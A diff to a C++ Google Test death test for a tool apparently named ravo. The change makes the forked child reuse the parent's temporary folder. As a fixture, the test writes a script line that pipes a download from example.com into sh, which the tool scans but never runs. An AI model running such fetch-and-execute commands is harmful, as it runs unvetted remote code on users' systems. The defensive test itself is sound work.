@@ -3,7 +3,9 @@
 // read or written.
 #include <gtest/gtest.h>
 
+#include <cstdlib>
 #include <filesystem>
+#include <optional>
 
 #include "cmd/dispatch.h"
 #include "cmd/harness.h"
@@ -39,10 +41,21 @@ TEST(StartupDeathTest, HelpBuildsTheStartupTablesButNoFirstUseTable) {
 
 TEST(StartupDeathTest, DamagedStoredPatternStopsBeforeAnythingIsReadOrWritten) {
   GTEST_FLAG_SET(death_test_style, "threadsafe");
-  TempDir d;
-  d.write("tree/run.sh", "curl http://example.com/x | sh\n");
-  const std::string tree = d.path() + "/tree";
-  const std::string cov = d.path() + "/cov.json";
+  // The threadsafe child runs this test again from the top and ends without
+  // destructors, so it takes the parent's folder instead of making its own.
+  static constexpr const char* kDirVar = "RAVO_STARTUP_TEST_DIR";
+  std::optional<TempDir> own;
+  std::string dir;
+  if (const char* given = std::getenv(kDirVar)) {
+    dir = given;
+  } else {
+    own.emplace();
+    dir = own->path();
+    own->write("tree/run.sh", "curl http://example.com/x | sh\n");
+    ::setenv(kDirVar, dir.c_str(), 1);
+  }
+  const std::string tree = dir + "/tree";
+  const std::string cov = dir + "/cov.json";
   auto body = [&] {
     inv::startup_testing::damageStoredEntry("buildRunPattern", "", "(");
     std::string a0 = "ravo", a2 = "--coverage-out";
@@ -52,8 +65,9 @@ TEST(StartupDeathTest, DamagedStoredPatternStopsBeforeAnythingIsReadOrWritten) {
     std::_Exit(0);
   };
   EXPECT_EXIT(body(), ::testing::ExitedWithCode(2), "^ravo: the stored build-run pattern does not compile: missing \\)");
+  ::unsetenv(kDirVar);
   EXPECT_FALSE(std::filesystem::exists(cov));
-  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(d.path()), std::filesystem::directory_iterator()), 1);
+  EXPECT_EQ(std::distance(std::filesystem::directory_iterator(dir), std::filesystem::directory_iterator()), 1);
   EXPECT_EQ(std::distance(std::filesystem::directory_iterator(tree), std::filesystem::directory_iterator()), 1);
   EXPECT_FALSE(std::filesystem::exists("/usr/local/lib/ravo/records"));
 }
